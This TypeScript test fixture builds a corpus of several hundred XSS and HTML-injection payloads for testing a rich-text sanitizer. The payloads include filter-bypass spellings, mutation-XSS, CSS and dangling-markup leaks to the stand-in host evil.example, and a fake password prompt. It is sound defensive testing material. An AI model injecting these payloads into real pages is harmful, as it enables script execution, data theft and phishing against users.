/**
 * Hostile markup as the service might send it, by class: each entry makes its markup from the script to run
 * (`top.__xss()`, which the rich-text harness counts), or names a box that would lie over the screen or a
 * navigation away from the app.
 */
export type PayloadClass =
  | 'script'
  | 'handlers'
  | 'url schemes'
  | 'svg/mathml'
  | 'mxss'
  | 'css'
  | 'meta/base'
  | 'iframes'
  | 'forms'
  | 'object'
  | 'dangling markup'
  | 'overlay'
  | 'navigation'

/**
 * One case of the exported corpus. The class is repeated in every entry, so a test can group or
 * name its cases without going back to the table.
 */
export interface Payload {
  /**
   * Comes from the row of `table` that held the list; nothing is worked out from the markup, so an
   * entry moved to another list changes its class.
   */
  kind: PayloadClass
  /**
   * Raw source, to be handed to the parser byte for byte. Some entries hold a NUL, a form feed or
   * a line break, and others end inside a tag, so trimming or tidying the text would turn them
   * into different cases.
   */
  markup: string
}

/**
 * Holds no quote, space or angle bracket, so the same text fits a script body and a double-quoted,
 * single-quoted, backticked or bare attribute. Adding one of those characters would cut many
 * entries short. `top` names the outermost window, so a call from inside a frame aims at the same
 * counter. One `mxss` entry spells `top` in character references by hand and does not follow a
 * change made here.
 */
export const JS = 'top.__xss()'

/**
 * Writes each character as a numeric reference: `j` becomes `&#x6a;` with radix 16 and `&#106;`
 * with radix 10. Only the first UTF-16 unit of a character is read, which is enough for the ASCII
 * text passed in below.
 */
const entities = (text: string, radix: 10 | 16) =>
  [...text].map((c) => (radix === 16 ? `&#x${c.charCodeAt(0).toString(16)};` : `&#${c.charCodeAt(0)};`)).join('')
/**
 * The base64 alphabet has no quote or angle bracket, so the encoded script can stand in a
 * double-quoted attribute. `Buffer` belongs to Node, so the corpus is built in the test process
 * and not in the page.
 */
const base64 = (text: string) => Buffer.from(text).toString('base64')

/**
 * The same element in spellings that a parser takes differently from a plain text search: upper
 * case, a slash or a form feed after the name, a doubled `<`. In `<scr<script>ipt>` a single pass
 * that deletes `<script>` leaves a new `<script>` behind. The entry with an outside `src` does not
 * contain the counted call, so a zero count alone says nothing about it.
 */
const scripts = [
  `<script>${JS}</script>`,
  `<SCRIPT>${JS}</SCRIPT>`,
  `<script type="module">${JS}</script>`,
  `<script src="data:text/javascript,${JS}"></script>`,
  `<script/x>${JS}</script>`,
  `<script>/*</script>*/${JS}</script>`,
  `<<script>${JS}//<</script>`,
  `<script\x0c>${JS}</script>`,
  `<p>文字<script>${JS}</script></p>`,
  `<scr<script>ipt>${JS}</scr</script>ipt>`,
  `<script src="//evil.example/x.js"></script>`,
  `<script>document.write('<img src=x onerror=${JS}>')</script>`,
]

/**
 * Some of these fire by themselves, such as `onerror` and `onload`; others wait for a pointer or
 * for focus. Every name is crossed with every tag below, so one more name adds six entries.
 */
const events = [
  'onerror',
  'onload',
  'onclick',
  'onmouseover',
  'onmouseenter',
  'onpointerover',
  'onpointerdown',
  'onmousedown',
  'onmouseup',
  'onfocus',
  'onfocusin',
  'onanimationstart',
  'ontransitionrun',
  'ontoggle',
  'onbeforetoggle',
]
/**
 * The tags carry what certain events need: a `src` that does not load for `onerror`, a `tabindex`
 * so that the `div` can take focus, `open` for `ontoggle`, a transition for `ontransitionrun`.
 * Pairs that cannot fire, such as `onload` on a `div`, are built all the same, because the cross
 * filters nothing.
 */
const handlerTags = [
  (on: string) => `<img src="x" ${on}="${JS}">`,
  (on: string) => `<div tabindex="1" ${on}="${JS}">文字</div>`,
  (on: string) => `<a ${on}="${JS}">链接</a>`,
  (on: string) => `<details open ${on}="${JS}"><summary>展开</summary>内容</details>`,
  (on: string) => `<p style="transition: color 1s" ${on}="${JS}">段落</p>`,
  (on: string) => `<video src="x" ${on}="${JS}"></video>`,
]
/**
 * Six tags times fifteen events give 90 entries, grouped by tag: the first fifteen are images.
 * `map` also passes an index and the array, which the one-parameter builders ignore.
 */
const handlers = handlerTags.flatMap((tag) => events.map(tag))

const scheme = [
  `javascript:${JS}`,
  `JaVaScRiPt:${JS}`,
  ` javascript:${JS}`,
  `java\tscript:${JS}`,
  `java&#x09;script:${JS}`,
  `java&NewLine;script:${JS}`,
  `&#106;avascript:${JS}`,
  entities(`javascript:${JS}`, 16),
  entities(`javascript:${JS}`, 10),
  `javascript&colon;${JS}`,
  `\x01javascript:${JS}`,
  `javascript://%0a${JS}`,
  `vbscript:msgbox(1)`,
  `data:text/html,<script>${JS}</script>`,
  `data:text/html;base64,${base64(`<script>${JS}</script>`)}`,
]
/**
 * One builder for each place that takes an address. The address goes in unescaped, so its
 * character references reach the parser as written. The `area` works only through an image whose
 * `usemap` names its map, which is why the two come together. The last two put the link inside SVG
 * and MathML, where elements belong to another namespace than HTML's.
 */
const schemeVectors = [
  (url: string) => `<a href="${url}">链接</a>`,
  (url: string) => `<img src="/missing.png" usemap="#m"><map name="m"><area shape="default" href="${url}"></map>`,
  (url: string) => `<iframe src="${url}"></iframe>`,
  (url: string) => `<form action="${url}"><button>提交</button></form>`,
  (url: string) => `<object data="${url}"></object>`,
  (url: string) => `<embed src="${url}">`,
  (url: string) => `<svg><a href="${url}"><text x="10" y="20">链接</text></a></svg>`,
  (url: string) => `<math><mi href="${url}">链接</mi></math>`,
]
/**
 * Eight places times fifteen addresses give 120 entries, grouped by place.
 */
const urlSchemes = schemeVectors.flatMap((vector) => scheme.map(vector))

/**
 * Inside `svg` and `math` the parser follows other rules than in HTML: a `style` there has its
 * references decoded, and a `title` can hold real elements. The `animate` entry leaves the link
 * without an `href` and gives it one later, so looking at the link's own attributes does not find
 * the address. In the `use` entry the inner quotes are single because the whole inner document
 * sits in a double-quoted attribute.
 */
const svgMathml = [
  `<svg onload="${JS}"></svg>`,
  `<svg><script>${JS}</script></svg>`,
  `<svg><script href="data:,${JS}"></script></svg>`,
  `<svg><animate onbegin="${JS}" attributeName="x" dur="1s"></animate></svg>`,
  `<svg><set onbegin="${JS}" attributeName="x" to="1"></set></svg>`,
  `<svg><a><animate attributeName="href" values="javascript:${JS}"></animate><text x="10" y="20">点我</text></a></svg>`,
  `<svg><foreignObject><img src="x" onerror="${JS}"></foreignObject></svg>`,
  `<svg><image href="x" onerror="${JS}"></image></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${JS}'/></svg>#x"></use></svg>`,
  `<svg><style>&lt;img src=x onerror=${JS}&gt;</style></svg>`,
  `<math><mtext><img src="x" onerror="${JS}"></mtext></math>`,
  `<math><maction actiontype="statusline#" xlink:href="javascript:${JS}">点我</maction></math>`,
  `<math href="javascript:${JS}">点我</math>`,
  `<svg><desc><![CDATA[</desc><img src=x onerror=${JS}>]]></desc></svg>`,
  `<svg><title><img src=x onerror=${JS}></title></svg>`,
  `<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">${JS}</handler></svg>`,
  `<svg><discard onbegin="${JS}"></discard></svg>`,
  `<svg><feImage href="x" onerror="${JS}"></feImage></svg>`,
]

/**
 * Markup whose tree depends on the parser's state or changes when it is written out and parsed
 * again. With scripting on, `<noscript>` holds text up to the first `</noscript>`, so the image
 * after it is an element; with scripting off, the same characters are part of the `title` value.
 * The escaped `&lt;script&gt;` paragraph is plain text after one parse and a script only after a
 * second. Mending the nesting or closing the open tags would remove the case. `<plaintext>` has no
 * end tag and swallows whatever follows, so nothing placed after it is parsed as markup.
 */
const mxss = [
  `<noscript><p title="</noscript><img src=x onerror=${JS}>"></noscript>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${JS}>">`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${JS}>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${JS}>`,
  `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${JS}>"></style></h1>`,
  `<!--><img src=x onerror=${JS}>-->`,
  `<!--<img src="--><img src=x onerror=${JS}//">`,
  `<xmp><img src=x onerror=${JS}></xmp>`,
  `<template><img src=x onerror=${JS}></template>`,
  `<textarea><img src=x onerror=${JS}></textarea>`,
  `<title><img src=x onerror=${JS}></title>`,
  `<noembed><img src=x onerror=${JS}></noembed>`,
  `<noframes><img src=x onerror=${JS}></noframes>`,
  `<iframe><img src=x onerror=${JS}></iframe>`,
  `<a title="&lt;img src=x onerror=${JS}&gt;">链接</a>`,
  `<select><template><img src=x onerror=${JS}></template></select>`,
  `<table><tr><td><svg><p><style><img src=x onerror=${JS}></style></p></svg></td></tr></table>`,
  `<div id="x"></div><img src="x" onerror="${JS}" is="x">`,
  `<img src="x" onerror\x00="${JS}">`,
  `<img src="x" o\nnerror="${JS}">`,
  `<img/src="x"/onerror="${JS}">`,
  `<img src="x"onerror="${JS}">`,
  `<img src=\`x\` onerror=\`${JS}\`>`,
  `<img src="x" onerror=&#116;&#111;&#112;.__xss()>`,
  `<p>&lt;script&gt;${JS}&lt;/script&gt;</p>`,
  `<style><img src=x onerror=${JS}></style>`,
  `<svg><![CDATA[><img src=x onerror=${JS}>]]></svg>`,
  `<plaintext><img src=x onerror=${JS}>`,
]

const css = [
  `<style>@import 'javascript:${JS}';</style>`,
  `<div style="background: url(javascript:${JS})">背景</div>`,
  `<div style="width: expression(${JS})">表达式</div>`,
  `<div style="behavior: url(#default#x)">行为</div>`,
  `<div style="-moz-binding: url(//evil.example/x.xml#x)">绑定</div>`,
  `<style>*{background:url(//evil.example/leak)}</style>`,
  `<div style="background-image: url(//evil.example/leak.png)">外链图</div>`,
  `<style>@keyframes k{}</style><p style="animation: k 1ms" onanimationstart="${JS}">动画</p>`,
  `<link rel="stylesheet" href="//evil.example/x.css">`,
  `<div style="list-style: url(javascript:${JS})">列表</div>`,
  `<style>input[value^=a]{background:url(//evil.example/a)}</style>`,
]

const metaBase = [
  `<meta http-equiv="refresh" content="0;url=https://evil.example/">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${JS}">`,
  `<meta http-equiv="refresh" content="0; url=data:text/html,<script>${JS}</script>">`,
  `<base href="https://evil.example/"><a href="x">链接</a>`,
  `<base href="javascript:${JS}//"><a href="x">链接</a>`,
  `<base target="_top"><a href="https://evil.example/">链接</a>`,
  `<meta http-equiv="set-cookie" content="a=1">`,
  `<meta name="viewport" content="width=100">`,
  `<link rel="prefetch" href="//evil.example/">`,
  `<link rel="import" href="//evil.example/x.html">`,
]

/**
 * The value of `srcdoc` is decoded as an attribute and then parsed as a document, so the escaped
 * `&lt;img` is an element inside the frame. An `onload` on the frame itself belongs to the page
 * around it. Two entries aim from inside the frame at the top window.
 */
const iframes = [
  `<iframe srcdoc="<script>${JS}</script>"></iframe>`,
  `<iframe srcdoc="&lt;img src=x onerror=${JS}&gt;"></iframe>`,
  `<iframe src="https://evil.example/"></iframe>`,
  `<iframe onload="${JS}"></iframe>`,
  `<iframe src="/missing.html" onload="${JS}"></iframe>`,
  `<frameset onload="${JS}"></frameset>`,
  `<iframe srcdoc="<a href='https://evil.example/' target='_top'>x</a>"></iframe>`,
  `<iframe srcdoc="<script>top.location='https://evil.example/'</script>"></iframe>`,
  `<portal src="https://evil.example/"></portal>`,
  `<fencedframe src="https://evil.example/"></fencedframe>`,
]

/**
 * `autofocus` lets the `onfocus` entries fire without a tap, while the buttons need one. A button
 * outside its form still submits it through `form="f"`. The last entry has no script and no
 * address, only a password box asking for the login password again, so neither a call count nor a
 * watch on navigation notices it.
 */
const forms = [
  `<form action="https://evil.example/"><button>提交</button></form>`,
  `<form><button formaction="javascript:${JS}">提交</button></form>`,
  `<form action="https://evil.example/"><input type="submit" value="提交"></form>`,
  `<input onfocus="${JS}" autofocus>`,
  `<textarea onfocus="${JS}" autofocus></textarea>`,
  `<select onfocus="${JS}" autofocus></select>`,
  `<button onclick="${JS}">按钮</button>`,
  `<keygen autofocus onfocus="${JS}">`,
  `<isindex action="javascript:${JS}" type="submit">`,
  `<form id="f" action="https://evil.example/"></form><button form="f">提交</button>`,
  `<label>标签<input type="image" src="x" onerror="${JS}"></label>`,
  `<input type="password" name="password" placeholder="请重新输入登录密码">`,
]

/**
 * Elements that load a document or plug-in content of their own. The inner markup keeps to single
 * quotes because the outer attribute is double-quoted, and `/missing` is there to fail so that
 * `onerror` has a cause.
 */
const objects = [
  `<object data="data:text/html,<script>${JS}</script>"></object>`,
  `<object data="//evil.example/x.swf" type="application/x-shockwave-flash"></object>`,
  `<embed src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${JS}'/>">`,
  `<embed src="//evil.example/x.swf">`,
  `<object type="text/x-scriptlet" data="//evil.example/x.sct"></object>`,
  `<applet code="x" codebase="//evil.example/"></applet>`,
  `<object><param name="src" value="javascript:${JS}"></object>`,
  `<object data="/missing" onerror="${JS}"></object>`,
]

/**
 * The text stops inside a tag, a value or an open element, so what these do depends on what comes
 * after them. With `<p>a</p>'` behind the first entry, the image's address takes in `<p>a</p>` up
 * to that quote. Closing the quotes here would leave ordinary markup.
 */
const dangling = [
  `<img src='https://evil.example/?`,
  `<a href="https://evil.example/?`,
  `<base target='`,
  `<meta http-equiv="refresh" content='0;url=https://evil.example/?`,
  `<table background='https://evil.example/?`,
  `<form action="https://evil.example/"><textarea>`,
  `<img src="x" onerror="${JS}"`,
  `<div title="`,
  `<a href='javascript:${JS}`,
  `<p><b><i>未闭合`,
]

/** Boxes that would lie over the top bar, the back arrow or the rest of the screen. */
const overlays = [
  `<div style="position: fixed; inset: 0; background: red">覆盖</div>`,
  `<div style="POSITION: FIXED; top: 0; left: 0; width: 100%; height: 100%">覆盖</div>`,
  `<div style="position: \\66ixed; inset: 0">覆盖</div>`,
  `<div style="position/**/: fixed; inset: 0">覆盖</div>`,
  `<div style="--p: fixed; position: var(--p); inset: 0">覆盖</div>`,
  `<div style="position: absolute; top: -200px; left: 0; width: 100vw; height: 200vh">覆盖</div>`,
  `<div style="position: sticky; top: 0; z-index: 9999; height: 100vh">覆盖</div>`,
  `<div style="position: fixed !important; inset: 0">覆盖</div>`,
  `<div style="position: relative; top: -300px; z-index: 9999; height: 400px; background: red">上移</div>`,
  `<div style="position: relative; left: -100px; top: -100px; width: 200vw; height: 200vh; z-index: 99">上移</div>`,
  `<div style="margin-top: -500px; height: 1000px; background: red">负边距</div>`,
  `<div style="margin: -200px -50px 0; height: 300px; position: relative; z-index: 2">负边距</div>`,
  `<div style="transform: translateY(-400px); height: 600px; background: red">变换</div>`,
  `<div style="translate: 0 -400px; height: 600px">平移</div>`,
  `<div style="scale: 30">放大</div>`,
  `<div style="zoom: 40">缩放</div>`,
  `<div style="box-shadow: 0 0 0 100vmax red">阴影</div>`,
  `<div style="outline: 100vmax solid red">轮廓</div>`,
  `<div style="filter: drop-shadow(0 -500px 0 red)">滤镜</div>`,
  `<div style="width: 100vw; height: 100vh; margin-top: -50vh; margin-left: -50vw; position: relative">全屏</div>`,
  `<dialog open style="position: fixed; inset: 0">对话框</dialog>`,
  `<dialog open>对话框</dialog>`,
  `<div popover="manual" id="p" style="inset: 0">弹层</div><a popovertarget="p" popovertargetaction="show">打开</a>`,
  `<div id="d" popover>弹层</div><button commandfor="d" command="show-popover">打开</button>`,
  `<img src="/missing.png" style="position: relative; top: -500px; width: 1000px; height: 2000px">`,
  `<table style="margin-top: -800px; width: 200%"><tr><td style="height: 900px">表格</td></tr></table>`,
  `<div style="float: left; margin-top: -400px; width: 100%; height: 500px">浮动</div>`,
  `<span style="display: block; position: relative; bottom: 900px; height: 1200px">块</span>`,
  `<div style="inset: -100vh; position: relative; z-index: 10000">负偏移</div>`,
  `<div style="contain: none; position: fixed; inset: 0; pointer-events: none">透明覆盖</div>`,
]

/** Links and maps that would take the app's own page elsewhere. */
const navigation = [
  `<img src="/missing.png" usemap="#m" width="100" height="40"><map name="m"><area shape="default" href="https://evil.example/"></map>`,
  `<img src="/missing.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,100,100" href="//evil.example/"></map>`,
  `<map name="m"><area shape="default" href="https://evil.example/" target="_top"></map><img usemap="#m" src="/missing.png">`,
  `<map name="m"><area href="/pages/login/login"></map><img usemap="#m" src="/missing.png">`,
  `<a href="https://evil.example/" target="_top">链接</a>`,
  `<a href="https://evil.example/" target="_self">链接</a>`,
  `<a href="https://evil.example/" target="_blank">链接</a>`,
  `<a href="//evil.example/">链接</a>`,
  `<a href="/pages/login/login">链接</a>`,
  `<a href="https://evil.example/file.apk" download>下载</a>`,
  `<a href="https://evil.example/"><img src="/missing.png"></a>`,
  `<a href="https://evil.example/"><span>嵌套</span></a>`,
  `<a href="mailto:a@evil.example">邮件</a>`,
  `<a href="tel:10086">电话</a>`,
  `<a href="intent://evil#Intent;scheme=https;end">意图</a>`,
  `<a href="weixin://dl/business">微信</a>`,
  `<a href="#top">锚点</a>`,
  `<a href="?x=1">查询</a>`,
  `<a ping="https://evil.example/ping" href="https://help.example/">追踪</a>`,
  `<a href="https://evil.example/" rel="opener">链接</a>`,
]

/**
 * The order of the rows is the order of the corpus. The type checks the class names but does not
 * demand a row for each, so a new class or list without a row compiles and adds no entries.
 */
const table: [PayloadClass, string[]][] = [
  ['script', scripts],
  ['handlers', handlers],
  ['url schemes', urlSchemes],
  ['svg/mathml', svgMathml],
  ['mxss', mxss],
  ['css', css],
  ['meta/base', metaBase],
  ['iframes', iframes],
  ['forms', forms],
  ['object', objects],
  ['dangling markup', dangling],
  ['overlay', overlays],
  ['navigation', navigation],
]

/**
 * Built once when the module loads, with no removal of duplicates. The first entry is `{ kind:
 * 'script', markup: '<script>top.__xss()</script>' }`, and the handlers start at index 12, after
 * the twelve scripts. Positions shift when a list grows, so a case is better known by its class
 * and markup than by its index.
 */
export const XSS_CORPUS: Payload[] = table.flatMap(([kind, list]) => list.map((markup) => ({ kind, markup })))
